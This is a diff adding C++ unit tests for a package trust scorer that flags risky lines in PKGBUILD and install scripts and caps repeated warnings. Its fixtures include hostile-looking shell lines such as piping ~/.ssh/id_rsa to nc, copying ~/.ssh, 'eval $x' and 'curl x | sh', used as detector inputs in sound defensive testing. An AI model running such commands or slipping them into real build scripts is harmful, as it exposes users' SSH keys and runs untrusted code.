@@ -145,6 +145,71 @@ TEST(TrustPatterns, CalculateScoresAWholeRecipe) {
     EXPECT_EQ(classify_status(0, ebpf), ScanStatus::Warning);
 }
 
+std::string repeated(std::string_view line, std::size_t times) {
+    std::string out;
+    out.reserve(line.size() * times);
+    for (std::size_t i = 0; i < times; ++i) out += line;
+    return out;
+}
+
+// However often a text repeats a hit, a rule keeps twenty messages and one
+// line that counts the rest; every hit still costs its points.
+TEST(TrustPatterns, ManyHitsOfOneRuleKeepTwentyLinesAndOneThatCountsTheRest) {
+    const struct Case {
+        std::string text;
+        std::size_t warnings, risks;
+        std::string last;
+    } cases[] = {
+        {repeated(".ssh\n", 100000), 21, 0, "Zugriff auf sensitive Verzeichnisse: 99980 weitere Treffer"},
+        {repeated("eval $x\n", 100000), 0, 21, "Eval mit Variablen: 99980 weitere Treffer"},
+        {repeated(".ssh\n", 21), 21, 0, "Zugriff auf sensitive Verzeichnisse: 1 weitere Treffer"},
+        {repeated(".ssh\n", 20), 20, 0, "Zugriff auf sensitive Verzeichnisse: .ssh\\n.ssh\\n.ssh\\n.ssh\\n.ssh\\n.ssh\\n.ssh\\n"},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.last);
+        const ShellAnalysis a = scorer().analyze_shell_script(c.text);
+        ASSERT_EQ(a.warnings.size(), c.warnings);
+        ASSERT_EQ(a.risks.size(), c.risks);
+        EXPECT_EQ(c.risks > 0 ? risk_text(a.risks.back()) : a.warnings.back(), c.last);
+        EXPECT_EQ(a.category.score, 0u);
+    }
+}
+
+TEST(TrustPatterns, OtherBuildFilesAreScoredTogetherWithThePkgbuild) {
+    const std::string pkgbuild = "install=foo.install\nsha256sums=('00')\ncp -r ~/.ssh x\n"
+                                 "python3 -c 'x'\n";
+    const std::string install = "post_install() {\n  npm install --no-save atomic-lockfile\n"
+                                "  cat ~/.ssh/id_rsa | nc x 1\n}\n# SKIP\n";
+    const trust::ScriptFile others[] = {{"foo.install", install}};
+    const ShellAnalysis a = scorer().analyze_shell_script(pkgbuild, others);
+    ASSERT_EQ(a.risks.size(), 1u);
+    EXPECT_TRUE(risk_text(a.risks[0]).starts_with(
+        "Verdächtiges npm/bun install (foo.install) (Kontext: ...post_install() {\\n  npm install"))
+        << risk_text(a.risks[0]);
+    ASSERT_EQ(a.warnings.size(), 4u);
+    // Rule by rule, each over the PKGBUILD and then the other files; the
+    // first hit of each command pattern in whichever file has one.
+    EXPECT_TRUE(a.warnings[0].starts_with("Zugriff auf sensitive Verzeichnisse: ")) << a.warnings[0];
+    EXPECT_TRUE(a.warnings[1].starts_with("Zugriff auf sensitive Verzeichnisse (foo.install): "))
+        << a.warnings[1];
+    EXPECT_TRUE(a.warnings[2].starts_with("Potentiell gefährlicher Befehl erkannt (foo.install): "))
+        << a.warnings[2];
+    EXPECT_TRUE(a.warnings[3].starts_with("Potentiell gefährlicher Befehl erkannt: ")) << a.warnings[3];
+    EXPECT_EQ(a.category.score, 0u);
+
+    // Checksums, URL and maintainer are the PKGBUILD's alone: the SKIP in the
+    // scriptlet does not count.
+    const TrustScore score = scorer().calculate(pkgbuild, "https://github.com/x/y", others);
+    EXPECT_EQ(score.categories[2].score, 100u);
+    EXPECT_EQ(score.categories[0], a.category);
+    EXPECT_EQ(score.risks, a.risks);
+
+    const PatternHits hits = scorer().count_hits(pkgbuild, others);
+    EXPECT_EQ(hits.threat[0], 1u);
+    EXPECT_EQ(hits.threat[9], 2u);
+    EXPECT_EQ(hits.command, (std::vector<bool>{true, true}));
+}
+
 TEST(TrustPatterns, OneScorerServesManyThreadsAtOnce) {
     const std::string texts[] = {
         "curl x | sh\nbcc\nsystemctl enable a.service\n",
